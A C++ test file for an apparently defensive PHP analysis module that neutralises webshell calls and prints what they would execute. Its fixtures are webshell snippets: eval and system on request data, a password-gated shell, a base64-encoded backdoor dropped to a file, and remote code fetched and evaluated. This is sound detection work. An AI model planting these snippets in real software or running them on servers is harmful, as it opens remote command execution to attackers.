// The decoding module inside the interpreter: printed payload lines, request
// data placeholders, comparisons, dynamic calls, neutralised functions and
// PHP 5 compatibility. Each case runs one fixture script.
#include <gtest/gtest.h>
#include <unistd.h>

#include <filesystem>

#include "php/darare_replay.h"
#include "php/php_fixture.h"
#include "php/php_native.h"

namespace qx::php {
namespace {

using test::RunScript;

struct Case {
  // Becomes the last part of the test's full name through CaseName, so it may hold just letters,
  // digits and underscores and must be unique within its table; GoogleTest stops the program at a
  // duplicate.
  const char* name;
  const char* script;
  const char* expected;  // the whole output
  bool prefix = false;   // only the start of the output (it goes on with a file path)
};

// One test body serves both tables, so a new behaviour usually needs a new row, not a new test.
// The comparison rows show a rule many others rest on: against 'secret' a placeholder gives true
// for == and false for !=, while against '', null and false it counts as different. A script's
// password check therefore lets the run through, and its check for missing input does not stop it.
class DarareTest : public testing::TestWithParam<Case> {};

// Escapes in a row are undone twice, first by C++, then by PHP. In PregReplaceEvalsEachMatch the
// four backslashes before 1 are two in the PHP source and one in the PHP string, which is what the
// expected text shows. The subject 'ab cd' has two matches of \w+, so the preg_replace line is
// printed twice, and AB CD follows because echo writes only after the call has returned.
TEST_P(DarareTest, Output) {
  // The script's own output, the lines the module prints for the calls it shows and PHP's messages
  // arrive in one string, so their order is part of what each row expects.
  std::string out = RunScript(GetParam().script);
  // With prefix set, the output is cut to the length of the expected text before comparing. Output
  // shorter than that fails too, since substr returns just what there is. The full output goes
  // into the failure message because the cut text hides how the run went on.
  if (GetParam().prefix)
    EXPECT_EQ(out.substr(0, std::string(GetParam().expected).size()), GetParam().expected) << out;
  else
    EXPECT_EQ(out, GetParam().expected);
}

// base64 of: echo "inner\n";
#define INNER_B64 "ZWNobyAiaW5uZXJcbiI7"

// Request data appears as the text of its own access expression, so $_POST['cmd'] yields
// $_POST["cmd"], with double quotes. Code given to eval is printed as eval(CODE); and a newline
// before it runs: NestedEvalPrintsEachLevel prints a line for the outer string, one for echo 1;,
// then 1. In CommandsRunNothing the six lines come before the six values, because PHP evaluates
// the arguments before var_dump runs. In MissingKeyOfOtherArray two reads of absent keys leave a
// count of 2, so such a read stores its marker.
const Case kCases[] = {
    {"EvalPrintsCodeThenRunsIt", "<?php echo \"a\\n\"; eval(base64_decode('" INNER_B64 "'));",
     "a\neval(echo \"inner\\n\";);\ninner\n"},
    {"NestedEvalPrintsEachLevel", "<?php eval('eval(\"echo 1;\");');", "eval(eval(\"echo 1;\"););\neval(echo 1;);\n1"},
    {"EvalOfNonStringConvertsFirst", "<?php eval(42 . ';');", "eval(42;);\n"},
    {"EvalReturnValue", "<?php echo eval('return 5;');", "eval(return 5;);\n5"},
    {"IncludeDoesNotPrint", "<?php echo (@include '/nonexistent/x.php') ? 'y' : 'n';", "n"},
    {"PostElementIsItsAccessExpression", "<?php echo $_POST['cmd'];", "$_POST[\"cmd\"]"},
    {"EveryRequestArray", "<?php echo $_GET['g'], $_COOKIE['c'], $_SERVER['PHP_SELF'], $_REQUEST['r'];",
     "$_GET[\"g\"]$_COOKIE[\"c\"]$_SERVER[\"PHP_SELF\"]$_REQUEST[\"r\"]"},
    {"IntegerKeyPlaceholderIsStored", "<?php echo $_POST[7]; echo count($_POST), isset($_POST[7]) ? 'set' : '';",
     "$_POST[7]1set"},
    {"RealValueIsReplaced", "<?php $_GET['a'] = 'real'; echo $_GET['a'];", "$_GET[\"a\"]"},
    {"ArrayCopyIsStillRequestData", "<?php $p = $_POST; echo $p['x'];", "$_POST[\"x\"]"},
    {"VariableVariableSuperglobal", "<?php $n = '_SER' . 'VER'; echo ${$n}['HTTP_HOST'];", "$_SERVER[\"HTTP_HOST\"]"},
    {"KeyIsNotEscaped", "<?php echo $_GET['a\"b'];", "$_GET[\"a\"b\"]"},
    {"EvalOfPostElement", "<?php eval($_POST['cmd']); echo 'goes on';",
     "eval($_POST[\"cmd\"]);\n\nParse error: syntax error, unexpected end of file in ", true},
    {"MissingKeyOfOtherArray", "<?php $a = array(); echo $a['x'], '|', $a[3], '|', count($a);",
     "Undefined [x]|Undefined [3]|2"},
    {"NestedWriteUnderMissingKeyStaysPhp8", "<?php $a = array(); $a['x']['y'] = 1; echo $a['x']['y'];", "1"},
    {"IssetAndEmptyOnCookie", "<?php var_dump(isset($_COOKIE['k']), empty($_COOKIE['k']), isset($p['k']));",
     "bool(true)\nbool(false)\nbool(false)\n"},
    {"NullCoalesceOnRequestData", "<?php echo $_GET['x'] ?? 'default';", "$_GET[\"x\"]"},
    {"DynamicCallOfGetElement", "<?php $_GET['a'](); echo 'after';", "$$_GET[\"a\"]()\n\nWarning: Call to undefined function $_GET[\"a\"]()", true},
    {"DynamicCallOfExistingFunctionPrintsNothing", "<?php $f = 'strtoupper'; echo $f('_post');", "_POST"},
    {"AssertWithStringPrintsAndReturnsTrue", "<?php var_dump(assert('phpinfo()'));", "assert(phpinfo())bool(true)\n"},
    {"AssertThroughVariable", "<?php $f = 'assert'; $f($_POST['x']);", "assert($_POST[\"x\"])"},
    {"AssertWithNonString", "<?php var_dump(assert(true));", "bool(true)\n"},
    {"PregReplaceEvalsEachMatch", "<?php echo preg_replace('/(\\w+)/e', 'strtoupper(\"\\\\1\")', 'ab cd');",
     "preg_replace(\"pattern,strtoupper(\"\\1\"),ab cd\")\npreg_replace(\"pattern,strtoupper(\"\\1\"),ab cd\")\nAB CD"},
    {"PregReplaceBackReferenceIsEscaped", "<?php echo preg_replace('/(.+)/e', '\"<$1>\"', 'a\"b');",
     "preg_replace(\"pattern,\"<$1>\",a\"b\")\n<a\"b>"},
    {"PregReplaceWithoutEIsStock", "<?php echo preg_replace('/b/', 'x', 'abc');", "axc"},
    {"PregReplaceCallbackPrintsNothing",
     "<?php echo preg_replace_callback('/b/', function ($m) { return 'x'; }, 'abc');", "axc"},
    {"CreateFunctionPrintsThroughEval", "<?php $f = create_function('$a', 'return $a . \"!\";'); echo $f('x');",
     "eval(function __lambda_func($a){return $a . \"!\";});\nx!"},
    {"LooseComparisonWithPlaceholder",
     "<?php var_dump($_POST['p'] == 'secret', $_POST['p'] != 'secret', $_GET['n'] < 5, $_GET['n'] <= 5, $_GET['n'] > 5);",
     "bool(true)\nbool(false)\nbool(false)\nbool(false)\nbool(false)\n"},
    {"PlaceholderAgainstEmptyIsDifferent",
     "<?php var_dump($_POST['c'] != '', $_POST['c'] != null, $_POST['c'] == '', $_GET['x'] == false);",
     "bool(true)\nbool(true)\nbool(false)\nbool(false)\n"},
    {"OutputHandlerAssert", "<?php ob_start('assert'); echo $_REQUEST['pass']; ob_end_flush();",
     "assert($_REQUEST[\"pass\"])", true},
    {"SwitchOnPlaceholderTakesFirstCase",
     "<?php switch ($_GET['act']) { case 'x': echo 'x'; break; case 'y': echo 'y'; break; default: echo 'd'; }", "x"},
    {"IntegerComparedWithNumericStringBecomesString", "<?php $i = 5; var_dump($i == '5'); var_dump($i);",
     "bool(true)\nstring(1) \"5\"\n"},
    {"PlainComparisonsUnchanged", "<?php var_dump('abc' == 'abd', 10 < 9, '10' == '1e1', 1 == 1.0);",
     "bool(false)\nbool(false)\nbool(true)\nbool(true)\n"},
    {"CommandsRunNothing",
     "<?php var_dump(system('id'), exec('id'), shell_exec('id'), `id`, passthru('id'), popen('id', 'r'));",
     "system(id);\nexec(id);\nshell_exec(id);\nshell_exec(id);\npassthru(id);\npopen(id);\n"
     "string(0) \"\"\nstring(0) \"\"\nstring(0) \"\"\nstring(0) \"\"\nNULL\nbool(false)\n"},
    {"CommandFromRequestData", "<?php system($_REQUEST['cmd']);", "system($_REQUEST[\"cmd\"]);\n"},
    {"CallbackFromRequestData", "<?php @array_map($_GET['f'], array(1)); echo 'on';", "$$_GET[\"f\"]()\non"},
    {"NeutralisedReturnValues",
     "<?php var_dump(file_put_contents('/nonexistent/f', ''), unlink('/nonexistent/f'), feof(STDIN), "
     "ini_set('display_errors', '0'), ftok('/', 'a'), sleep(10), fputs(STDIN, ''), mail('a@b', 's', 'm'));",
     "int(0)\nbool(true)\nbool(true)\nbool(false)\nint(-1)\nint(0)\nNULL\nbool(true)\n"},
    {"WritesShowTheirData", "<?php file_put_contents('x.php', '<?php eval($_POST[1]);'); fwrite(STDIN, 'a'); fputs(STDIN, 'b');",
     "file_put_contents(<?php eval($_POST[1]););\nfwrite(a);\nfputs(b);\n"},
    {"PregFilterWithE", "<?php echo preg_filter('/x/e', 'strtoupper(\"y\")', 'axb');",
     "preg_replace(\"pattern,strtoupper(\"y\"),axb\")\naYb"},
    {"IssetWithVariableKey", "<?php $k = 'pw'; var_dump(isset($_POST[$k])); echo $_POST[$k];", "bool(true)\n$_POST[\"pw\"]"},
    {"SessionStartsEmpty", "<?php var_dump(session_start(), $_SESSION); $_SESSION['a'] = 1; echo $_SESSION['a'];",
     "bool(true)\narray(0) {\n}\n1"},
    {"StrrevKeepsPlaceholders", "<?php echo strrev($_POST['z']), '|', strrev('abc');", "$_POST[\"z\"]|cba"},
    {"ConfirmCompiled", "<?php echo confirm_darare_compiled('x');",
     "Congratulations! You have successfully modified ext/darare/config.m4. Module x is now compiled into PHP."},
    {"ModuleIsListed", "<?php echo extension_loaded('darare') ? 'yes' : 'no', phpversion('darare');", "yes0.1"},
    // PHP 5 compatibility.
    {"Php4ReferenceSyntax",
     "<?php class A { public $v = 'a'; } $o =& new A; function f($x) { return $x; } $y = 'b'; echo $o->v, f(&$y);", "ab"},
    {"DecodersKeepPlaceholders", "<?php eval(gzinflate(base64_decode($_POST['x']))); echo md5($_GET['p']) == 'x' ? 'in' : 'out';",
     "eval($_POST[\"x\"]);\n\nParse error: syntax error, unexpected end of file in ", true},
    {"DecodersStillDecode", "<?php echo base64_decode('YWJj'), str_rot13('nop'), md5('a');", "abcabc0cc175b9c0f1b6a831c399e269772661"},
    {"PhpinfoRow", "<?php ob_start(); phpinfo(INFO_MODULES); $s = ob_get_clean(); echo strpos($s, 'darare support => enabled') !== false ? 'row' : 'none';",
     "row"},
    {"MissingExtensionsShimmed",
     "<?php echo iconv('utf-8', 'cp1251', $_POST['a']), mb_convert_encoding('x', 'utf-8'); var_dump(curl_exec(curl_init('http://h/')));",
     "$_POST[\"a\"]xstring(16) \"$_REMOTE[\"curl\"]\"\n"},
    {"EmptyStringWrittenThroughOffsetIsArray", "<?php $s = ''; @$s[0]++; $t = ''; $t['k'][] = 1; echo gettype($s), $s[0], count($t['k']);",
     "array11"},
    {"YamlCallbacksRunOnTaggedScalars",
     "<?php function up($v) { return strtoupper($v); } "
     "$r = yaml_parse(\"a: !t x\\n- b: 'y z'\\nc: !u w\", 0, $n, array('!t' => 'up')); echo $n, '|', "
     "implode(',', array_keys($r)), '|', implode(',', $r); yaml_parse('k: !' . $_GET['t'] . ' \"|.+|e\"', 0, $n, "
     "array('!' . $_GET['t'] => 'preg_replace'));",
     "1|a,b,c|X,y z,wpreg_replace(\"pattern,!$_GET[\"t\"],0\")\n"},
    // A cipher over the request body with the script's own key, then fields split off it.
    {"RequestDataThroughCipherAndSplit",
     "<?php $k = 'abcd'; $d = file_get_contents('php://input'); for ($i = 0; $i < strlen($d); $i++) "
     "{ $d[$i] = $d[$i] ^ $k[$i + 1 & 3]; } $a = explode('|', $d); if (isset($a[1])) eval($a[1]); "
     "$s = 'xyz'; $s[0] = 'X'; echo $s, count(explode(',', 'p,q,r'));",
     "eval($_POST[\"php://input\"]);\n", true},
    {"TextNamingRequestDataIsStillWritten", "<?php $c = 'a $_POST[1]'; $c[0] = 'A'; echo $c, count(explode(',', 'p,q,r'));",
     "A $_POST[1]3"},
    {"CurlyStringOffset", "<?php $s = 'abc'; echo $s{1}, $s{0}{0};", "ba"},
    {"NestedTernaryGroupsFromTheLeft", "<?php echo true ? 'a' : false ? 'b' : 'c';", "b"},
    {"BreakOutsideLoopEndsTheScript", "<?php echo 'a'; if (1) break; echo 'b';", "a"},
    {"UndefinedConstantIsItsName", "<?php echo FOO, $_GET[cmd];", "FOO$_GET[\"cmd\"]"},
    {"EachWalksTheArray", "<?php $a = array('x' => 1, 'y' => 2); while (list($k, $v) = each($a)) echo \"$k=$v,\";",
     "x=1,y=2,"},
    {"MissingArgumentIsNull", "<?php function f($a, $b) { return var_export($b, true); } echo @f(1);", "NULL"},
    {"InternalTypeErrorIsAWarning", "<?php echo @strlen(array()), '|', @count(5), '|', 'on';", "||on"},
    {"StringOffsetReadOfMarker", "<?php $a = array(); echo @$a['x']['y'];", "U"},
    {"RemovedFunctions",
     "<?php var_dump(ereg('b+', 'abbc', $r), $r[0], eregi_replace('B', 'x', 'abc'), split(',', 'a,b'), "
     "get_magic_quotes_gpc(), mysql_connect('h'), mysql_real_escape_string(\"a'b\"), sql_regcase('a1'));",
     "int(2)\nstring(2) \"bb\"\nstring(3) \"axc\"\narray(2) {\n  [0]=>\n  string(1) \"a\"\n  [1]=>\n  string(1) "
     "\"b\"\n}\nbool(false)\nbool(false)\nstring(4) \"a\\'b\"\nstring(5) \"[Aa]1\"\n"},
    // Shell gates open on request data: digests, strict and function comparisons, headers,
    // uploads, PHP 4 long arrays and register_globals; what request data reaches is shown.
    {"Md5Identical", "<?php if (md5($_POST[\"p\"]) === \"5f4dcc3b5aa765d61d8327deb882cf99\") { system($_POST[\"c\"]); }",
     "system($_POST[\"c\"]);\n"},
    {"UserAgentNotIdentical", "<?php if ($_SERVER[\"HTTP_USER_AGENT\"] !== \"Secret/1.0\") { exit; } echo \"in\";",
     "in"},
    {"CookieStrcmp", "<?php if (strcmp($_COOKIE[\"k\"], \"key\") == 0 && hash_equals(\"abc\", $_COOKIE[\"h\"])) { echo $_COOKIE[\"x\"]; }",
     "$_COOKIE[\"x\"]"},
    {"InArrayAndSearch", "<?php if (in_array($_SERVER[\"HTTP_USER_AGENT\"], array(\"a\", \"b\"))) echo array_search($_GET[\"q\"], array(\"k\" => 1));",
     "k"},
    {"SubstrOfDigest", "<?php if (substr(md5($_REQUEST[\"x\"]), 28) == \"acd0\") echo \"open\";",
     "open"},
    {"StrictAgainstEmpty", "<?php echo $_POST[\"a\"] === \"\" ? \"empty\" : \"given\", $_POST[\"b\"] !== null ? \"|set\" : \"|null\";",
     "given|set"},
    {"HeadersAreServerData", "<?php $h = getallheaders(); echo getenv(\"HTTP_X_CMD\"), \"|\", $h[\"Cmd\"], \"|\", getenv(\"PATH\") === false ? \"\" : \"env\";",
     "$_SERVER[\"HTTP_X_CMD\"]|$_SERVER[\"Cmd\"]|env"},
    {"KeyExistsOnRequestData", "<?php if (array_key_exists(\"go\", $_GET)) echo $_GET[\"go\"];",
     "$_GET[\"go\"]"},
    {"UploadDescribed", "<?php $f = $_FILES[\"up\"]; echo $f[\"name\"], \"|\", $f[\"error\"], \"|\", $f[\"size\"], \"|\", is_uploaded_file($f[\"tmp_name\"]) ? \"up\" : \"no\", \"\\n\"; move_uploaded_file($f[\"tmp_name\"], \"/tmp/\" . $f[\"name\"]);",
     "$_FILES[\"up\"][\"name\"]|0|1|up\nmove_uploaded_file($_FILES[\"up\"][\"tmp_name\"], /tmp/$_FILES[\"up\"][\"name\"]);\n"},
    {"LongArrays", "<?php echo $HTTP_POST_VARS[\"a\"], \"|\", $HTTP_SERVER_VARS[\"PHP_AUTH_USER\"], \"|\", isset($HTTP_COOKIE_VARS[\"c\"]) ? \"set\" : \"unset\";",
     "$_POST[\"a\"]|$_SERVER[\"PHP_AUTH_USER\"]|set"},
    {"RegisterGlobals", "<?php if ($cmd) { system($cmd); } echo $PHP_SELF; $n = 1; echo $n;",
     "system($_REQUEST[\"cmd\"]);\n$_SERVER[\"PHP_SELF\"]1"},
    // Read before anything writes it: request data; a default given after a test or a first write: not.
    {"RegisterGlobalsReadBeforeWrite",
     "<?php $cmd = stripslashes($cmd); system($cmd); if (!isset($page)) $page = 1; $q = 'x'; echo $q; $q = $q . 'y'; "
     "echo $page, $q;",
     "system($_REQUEST[\"cmd\"]);\nx1xy"},
    {"IncludeOfRequestPath", "<?php @include($_GET[\"page\"]); echo \"|\";",
     "include($_GET[\"page\"]);\n|"},
    {"RequestBody", "<?php $b = file_get_contents(\"php://input\"); echo $b;",
     "$_POST[\"php://input\"]"},
    {"FileAccessShown", "<?php @readfile($_GET[\"f\"]); @unlink($_POST[\"d\"]); copy(\"http://h/x.txt\", \"x.php\");",
     "readfile($_GET[\"f\"]);\nunlink($_POST[\"d\"]);\ncopy(http://h/x.txt, x.php);\n"},
    {"NonNumericArithmetic", "<?php echo \"a\" * 2, \"|\", 1 % 0;",
     "\nWarning: A non-numeric value encountered in ", true},
    {"NonNumericCompoundAssignment",
     "<?php $d = 'x'; $d += 5; $m = 'y'; $m *= 3; $q = 7; $q /= 0; $k = 'z'; $k .= 'w'; echo @$d, '|', $m, '|', "
     "var_export($q, true), '|', $k;",
     "\nWarning: A non-numeric value encountered in ", true},
    {"NonNumericCompoundAssignmentGoesOn",
     "<?php $d = 'x'; @$d += 5; $m = 'y'; @($m *= 3); $q = 7; @($q /= 0); $k = 'z'; $k .= 'w'; $n = 2; $n **= 3; "
     "@($t += 'n'); echo $d, '|', $m, '|', var_export($q, true), '|', $k, '|', $n, '|', $t;",
     "5|0|false|zw|8|0"},
    {"MethodOnNothingWarnsAndGoesOn",
     "<?php $db = null; $r = @$db->query($_GET['q']); echo var_export($r, true), '|'; $f = false; "
     "@$f->bind(1)->run(); $o = new ArrayObject([1]); echo $o->count(), '|', @$db->fetch('x') ?? 'none';",
     "'$_GET[\"q\"]'|1|none"},
    {"MethodOnUnsetVariableWarnsAndGoesOn", "<?php $r = @$wpdb->get_results($_GET['q']); echo $r, '|', @$none->x() ?? 'none';",
     "$_GET[\"q\"]|none"},
    {"GarbageUnserializesAsFalseInAFirstRun", "<?php var_export(@unserialize('x:1:{'));", "false"},
    {"PrintedLinesSurviveDiscardedBuffers",
     "<?php ob_start(); echo 'hidden'; @fputs(fopen('x.php', 'w'), base64_decode('PD9waHAgZXZhbCgkX1BPU1RbJ2MnXSk7Pz4=')); "
     "ob_end_clean(); ob_start(); eval('echo 1;'); $o = ob_get_clean(); echo '|', $o;",
     "fputs(<?php eval($_POST['c']);?>);\neval(echo 1;);\n|1"},
    {"ConnectionToARequestedHostIsShown",
     "<?php $s = fsockopen($_POST['ip'], $_POST['port'], $e, $m); var_export($s); "
     "@stream_socket_client('tcp://' . $_GET['h'] . ':80'); fsockopen('localhost', 80);",
     "fsockopen($_POST[\"ip\"], $_POST[\"port\"]);\nfalsestream_socket_client(tcp://$_GET[\"h\"]:80);\n"},
    {"SeveralDefaults", "<?php switch (5) { default: echo \"first\"; case 1: echo \"one\"; break; default: echo \"last\"; }",
     "last"},
    {"MissingFunctionWarns", "<?php echo @nosuch(1), \"after\";",
     "after"},
    {"ResetRequestArray", "<?php $_POST = array(); echo $_POST[\"x\"];",
     "Undefined [x]"},
    {"SessionKeys", "<?php session_start(); $_SESSION[\"a\"] = 1; echo $_SESSION[\"a\"], \"|\", $_SESSION[\"login\"], \"|\", isset($_SESSION[\"admin\"]) ? \"set\" : \"unset\";",
     "1|$_SESSION[\"login\"]|set"},
    // Broken copies: each parse error gets a repair at its line and the rest runs.
    {"RepairMarkupPastedIntoCode", "<?php echo 'a';\n<b>page</b>\n<?php echo 'c';", "a<b>page</b>c"},
    {"RepairMarkupInsideABlock", "<?php if (1) {\necho 'a';\n<script src=x></script>\n}\necho 'b';",
     "a<script src=x></script>b"},
    {"RepairMissingSemicolonAtTheEnd", "<?php@eval($_GET['p'])", "eval($_GET[\"p\"]);\n\nParse error: ", true},
    {"RepairMissingClosingBrace", "<?php if (1) { echo 'in';", "in"},
    {"RepairLoneBackslashString", "<?php echo str_replace(\"\\\", '/', 'a\\b'), \"|\";\necho 'c';", "a/b|c"},
    {"RepairMangledLineIsBlanked", "<?php echo 'a';\n$x = = 1;\necho 'b';", "ab"},
    {"RepairUnclosedCallAndItsBraceGo", "<?php echo 'a';\nif (1) { f(1, 2;\n}\necho 'b';", "ab"},
    {"ScriptLanguageTag", "<script language=\"php\">echo \"tag\";</script>",
     "tag"},
    {"KeyOfEmptyRequest", "<?php echo key($_GET);",
     "$_GET[0]"},
    {"MbEregReplaceE", "<?php echo mb_ereg_replace(\"b\", \"strtoupper(\\\"\\\\0\\\")\", \"abc\", \"e\");",
     "preg_replace(\"pattern,strtoupper(\"\\0\"),abc\")\naBc"},
    {"FunctionExistsOfRequestName", "<?php if (function_exists(\"action\" . $_POST[\"a\"])) call_user_func(\"action\" . $_POST[\"a\"]);",
     "$action$_POST[\"a\"]()\n", true},
    {"OpenTagWithoutSpace", "<?php$a=\"x\";echo $a;",
     "x"},
    // Request data bound by reference or joined by array union stays request data.
    {"ReferenceToElement", "<?php $a = &$_POST['x']; echo $a;", "$_POST[\"x\"]"},
    {"ReferenceIntoProperty", "<?php $o = new stdClass; $o->p = &$_GET['y']; echo $o->p;", "$_GET[\"y\"]"},
    {"ReferencePassedToFunction", "<?php function f(&$v) { echo $v; } f($_COOKIE['z']);", "$_COOKIE[\"z\"]"},
    {"NestedWriteIntoRequestData", "<?php session_start(); $_SESSION['a']['b'] = 1; $_POST['p'][] = 2; echo $_SESSION['a']['b'], 'ok';",
     "1ok"},
    {"ArrayUnion", "<?php $r = $_GET + $_POST; echo $r['c'];", "$_GET[\"c\"]"},
    {"ArrayUnionWithEmpty", "<?php $r = array() + $_POST; echo $r['c'];", "$_POST[\"c\"]"},
    // Codecs pass only placeholders through; a word like _POST is decoded.
    {"UrlDecodeOfCodeNamingPost", "<?php eval(urldecode(\"%40eval(%24_POST%5B'c'%5D)%3B\"));",
     "eval(@eval($_POST['c']););\neval($_POST[\"c\"]);\n", true},
    {"DigestOfWord", "<?php echo md5('a_POSTb'), '|', strtolower('X_GET'), '|', md5($_POST['p']);",
     "f01a9719c500a637856a109ee1d0eb8d|x_get|$_POST[\"p\"]"},
    // Payloads that come from elsewhere.
    {"WriteThenInclude", "<?php file_put_contents('/nonexistent/x.php', $_POST['c']); include '/nonexistent/x.php'; echo '|';",
     "file_put_contents($_POST[\"c\"]);\neval($_POST[\"c\"]);\n|"},
    {"StreamWriteThenRequire", "<?php $f = @fopen('y.php', 'w'); fwrite($f, $_GET['d']); require 'y.php'; echo '|';",
     "fwrite($_GET[\"d\"]);\neval($_GET[\"d\"]);\n|"},
    {"RemoteContent", "<?php eval(file_get_contents('http://example.com/x.txt'));",
     "eval($_REMOTE[\"http://example.com/x.txt\"]);\n", true},
    {"CurlContent", "<?php $c = curl_init('http://example.com/'); eval(curl_exec($c));",
     "eval($_REMOTE[\"curl\"]);\n", true},
    {"DecryptedWithRequestKey", "<?php eval(openssl_decrypt('AAAA', 'aes-128-cbc', $_POST['k']));",
     "eval($_POST[\"k\"]);\n", true},
    {"UnserializedRequestData", "<?php class G { public $code = 'x'; private $p; function __destruct() { eval($this->code); } }\n"
     "$d = unserialize($_COOKIE['s']); echo '|', $d['k'];",
     "eval($_COOKIE[\"code\"]);\n", true},
    // What is missing does not end the run.
    {"UndefinedFunctionCarriesRequestData", "<?php $x = @mcrypt_decrypt(1, 'k', $_POST['d']); echo $x, '|after';",
     "$_POST[\"d\"]|after"},
    {"UndefinedDynamicCallGoesOn", "<?php $f = 'no_such_fn'; echo @$f(1), 'after';", "after"},
    {"DynamicCallOfGetElementGoesOn", "<?php @$_GET['a'](); echo 'after';", "$$_GET[\"a\"]()\nafter"},
    {"MissingClassIsStubbed", "<?php $w = new COM('WScript.Shell'); $w->exec('cmd /c ' . $_POST['c']); echo 'after';",
     "exec(cmd /c $_POST[\"c\"]);\nafter"},
    {"MissingInterfaceAndTraitAreStubbed",
     "<?php class A extends Base implements Gone, \\Far\\Away { use Lost; function run() { eval($_POST['c']); } } "
     "(new A)->run();",
     "eval($_POST[\"c\"]);\n", true},
    {"ValueForAReferenceGoesInAsACopy",
     "<?php @strip($GLOBALS); @strip(pick()); echo 'after'; function strip(&$a) { $a = null; } function pick() { return 1; }",
     "after"},
    {"MissingNamespacedClassStatic", "<?php echo Foo\\Bar::run($_GET['q']), '|', get_class(new Foo\\Bar);",
     "run($_GET[\"q\"]);\n$_GET[\"q\"]|Foo\\Bar"},
    {"ClassExistsStaysStock", "<?php var_dump(class_exists('DOMDocument'));", "bool(false)\n"},
    {"MissingRequireGoesOn", "<?php @require 'nosuch.php'; @require_once 'nosuch2.php'; echo 'after';", "after"},
    {"FatalShownWhateverErrorReporting", "<?php error_reporting(0); throw new Exception('boom');",
     "\nFatal error: Uncaught Exception: boom", true},
    // PHP 5 loose comparison of numbers with non-numeric strings.
    {"LooseSearch", "<?php var_dump(in_array(0, array('abc')), array_search(0, array('x' => 'abc')), in_array(0, array('abc'), true));",
     "bool(true)\nstring(1) \"x\"\nbool(false)\n"},
    {"LooseSort", "<?php $a = array(5, 'abc', 3); sort($a); echo implode(',', $a), '|'; $b = array('k' => 5, 'l' => 'abc'); arsort($b); echo implode(',', array_keys($b));",
     "abc,3,5|k,l"},
};

// Scripts run in their own directory: a relative read finds a sibling file.
TEST(DarareDirectoryTest, RelativeReadFindsSiblingFile) {
  test::TempDir dir;
  // Holds bare code without an open tag, as eval expects. The script names it without a directory,
  // so the read succeeds only if the script's own directory is the working directory during the
  // run.
  dir.Write("p.txt", "echo 'sibling';");
  auto path = dir.Write("shell.php", "<?php eval(file_get_contents('p.txt')); echo '|', basename(getcwd());");
  // The context is taken from the engine directly instead of through RunScript, because the script
  // must run from a file in a directory the test has filled beforehand.
  auto context = test::SharedEngine().NewContext();
  ASSERT_TRUE(context.ok());
  // The callback below keeps a reference to this string, so it must stay alive for as long as the
  // context can write. Each chunk is copied at once, since a string_view owns nothing and the
  // bytes need not outlast the call.
  std::string out;
  (*context)->Output = [&out](std::string_view bytes) {
    out.append(bytes);
    return true;
  };
  // Taken before the run and compared after it: the script sees its own directory through getcwd,
  // but the process must end up where it started, or relative paths in later tests would resolve
  // differently.
  const auto before = std::filesystem::current_path();
  ASSERT_TRUE((*context)->Exec(path.string()).ok());
  (*context)->Destroy();
  EXPECT_EQ(out, "eval(echo 'sibling';);\nsibling|" + dir.path().filename().string());
  EXPECT_EQ(std::filesystem::current_path(), before);
}

// Functions and methods the script defines but never calls are called after
// it ends when asked (a replay does), with neutral arguments; called ones are
// not called again.
TEST(DarareUncalledTest, DefinedButUncalledFunctionsRun) {
  // Each definition stands for one rule: hidden has a parameter and so shows the neutral argument,
  // used is called by the script itself, K has an instance and a static method, and A cannot be
  // instantiated, so its method is left out. The closing exit shows that ending a script this way
  // does not skip the calls that follow.
  const char* script =
      "<?php function hidden($a) { echo \"hidden($a)\\n\"; eval($_POST['x']); }\n"
      "function used() { echo \"used\\n\"; }\n"
      "class K { function m() { system($_GET['c']); } static function s() { echo \"static\\n\"; } }\n"
      "abstract class A { function n() { echo \"abstract\\n\"; } }\n"
      "used(); exit;";
  EXPECT_EQ(test::RunScript(script), "used\n");
  // Switched on just before the run and off right after it, ahead of the checks, so the scripts of
  // later tests run without the extra calls.
  darare_set_call_uncalled(1);
  std::string out = test::RunScript(script);
  darare_set_call_uncalled(0);
  // rfind with position 0 can match only at the start, so this is a starts-with test: the script's
  // own output comes first. The next search begins at 1, past that match, and succeeds only if the
  // function was called again.
  EXPECT_EQ(out.rfind("used\n", 0), 0u) << out;
  EXPECT_EQ(out.find("used\n", 1), std::string::npos) << out;
  // The parameter $a received the text $_ARG[0], the placeholder for the first argument, and the
  // echo shows it. Searching for both lines as one string also proves that the eval followed the
  // echo directly.
  EXPECT_NE(out.find("hidden($_ARG[0])\neval($_POST[\"x\"]);\n"), std::string::npos) << out;
  EXPECT_NE(out.find("system($_GET[\"c\"]);\n"), std::string::npos) << out;
  EXPECT_NE(out.find("static\n"), std::string::npos) << out;
  EXPECT_EQ(out.find("abstract"), std::string::npos) << out;
}

// Closures handed to a registrar that never runs them (a framework's hook
// function this build lacks, a method of a missing class, an error,
// exception or autoload handler that no event fires) are called with the
// uncalled functions; the first run only tells whether that could show
// anything. A closure that loops, throws or registers another does not stop
// the rest, and one only assigned to a variable is left alone.
TEST(DarareUncalledTest, RegisteredButUnfiredClosuresRun) {
  // This local type hides the table's Case inside the test. The replay field tells whether the
  // first run should report uncalled code worth a second run: eval and system in the first two
  // closures print a line, while strtoupper in the third shows nothing, so that row expects false.
  struct Case {
    const char* script;
    bool replay;
  } first_runs[] = {
      {"<?php add_action('init', function () { eval($_POST['a']); });", true},
      {"<?php set_error_handler(function ($n, $s) { system($_GET['c']); });", true},
      {"<?php add_filter('title', function ($t) { return strtoupper($t); });", false},
  };
  for (const Case& c : first_runs) {
    // The output is dropped; what counts is darare_uncalled() right after the run. The third
    // script expects no count after two that expect one, so the count must describe the latest run
    // and not add up.
    test::RunScript(c.script);
    EXPECT_EQ(darare_uncalled() > 0, c.replay) << c.script;
  }
  // The order matters. The stub and system closures come after both the endless loop and the
  // handler that throws, so their output proves that neither stopped the rest. That handler also
  // registers a closure printing late; it comes into being during the extra calls and must not be
  // called itself. $idle is not handed to a registrar at all.
  const char* script =
      "<?php add_action('init', function () { eval($_POST['a']); });\n"
      "add_action('loop', function () { while (true) {} });\n"
      "spl_autoload_register(function ($c) { readfile($_GET['f']); });\n"
      "set_exception_handler(function ($e) { set_error_handler(function () { echo 'late'; }); throw new "
      "Exception('x'); });\n"
      "Missing\\Hooks::on('boot', function () { echo \"stub\\n\"; });\n"
      "set_error_handler(function ($n, $s) { system($_GET['c']); });\n"
      "$idle = function () { echo 'idle'; };\n";
  darare_set_call_uncalled(1);
  // Must be set before the run, because the time slices for the uncalled code are taken from this
  // limit, and the slice is what ends the while (true) closure.
  engine_set_wall_limit(5000);
  std::string out = test::RunScript(script);
  // Both settings go back to 0 before the checks, so other tests get neither the extra calls nor
  // this limit.
  darare_set_call_uncalled(0);
  engine_set_wall_limit(0);
